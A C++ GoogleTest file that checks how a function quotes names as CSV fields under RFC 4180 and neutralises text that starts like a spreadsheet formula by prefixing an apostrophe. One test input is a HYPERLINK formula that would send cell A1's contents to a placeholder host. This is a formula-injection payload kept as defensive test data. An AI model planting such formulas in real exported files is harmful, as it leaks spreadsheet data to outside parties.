// The texts of names in CSV: RFC 4180's quoting, and the mark that keeps a
// name that starts like a formula text in a spreadsheet.
#include "point_text.h"

#include <gtest/gtest.h>

#include <array>
#include <string>
#include <string_view>

namespace {

std::string csv_field(std::string_view xml_text) {
  std::array<char, documents::kept_text_capacity> out{};
  return {out.data(), documents::put_csv_field(out.data(), xml_text)};
}

TEST(CsvField, QuotedWhereItHoldsACommaOrAQuote) {
  struct Case {
    const char* label;
    std::string_view xml_text;
    std::string_view field;
  };
  const Case cases[] = {
      {"plain", "kyoto.txt", "kyoto.txt"},
      {"empty", "", ""},
      {"comma", "Home, the long way", "\"Home, the long way\""},
      {"quote entity", "say &quot;hi&quot;", "\"say \"\"hi\"\"\""},
      {"other entities", "A&amp;B &lt;C&gt; &apos;E&apos;", "A&B <C> 'E'"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.label);
    EXPECT_EQ(csv_field(c.xml_text), c.field);
  }
}

TEST(CsvField, TextsThatStartLikeFormulasAreMarkedAsText) {
  struct Case {
    const char* label;
    std::string_view xml_text;
    std::string_view field;
  };
  const Case cases[] = {
      {"equals", "=1+2.txt", "'=1+2.txt"},
      {"plus", "+81 3 1234 5678", "'+81 3 1234 5678"},
      {"minus", "-12", "'-12"},
      {"at", "@SUM(A1)", "'@SUM(A1)"},
      {"tab", "\tx", "'\tx"},
      {"carriage return", "\rx", "'\rx"},
      {"formula with quotes and a comma", "=HYPERLINK(&quot;http://example.invalid/?&quot;&amp;A1,&quot;open&quot;)",
       "\"'=HYPERLINK(\"\"http://example.invalid/?\"\"&A1,\"\"open\"\")\""},
      {"marked and quoted", "=a,b", "\"'=a,b\""},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.label);
    EXPECT_EQ(csv_field(c.xml_text), c.field);
  }
}

TEST(CsvField, TheSameCharactersElsewhereLeaveTheTextAsItIs) {
  struct Case {
    const char* label;
    std::string_view xml_text;
    std::string_view field;
  };
  const Case cases[] = {
      {"equals inside", "a=b", "a=b"},
      {"plus inside", "1+2", "1+2"},
      {"minus inside", "Kyoto-Osaka", "Kyoto-Osaka"},
      {"at inside", "me@home", "me@home"},
      {"tab inside", "a\tb", "a\tb"},
      {"an apostrophe first", "'=x", "'=x"},
      {"a blank first", " =x", " =x"},
      {"an entity first", "&amp;=x", "&=x"},
      {"a minus alone (standard input's name)", "-", "-"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.label);
    EXPECT_EQ(csv_field(c.xml_text), c.field);
  }
}

}  // namespace
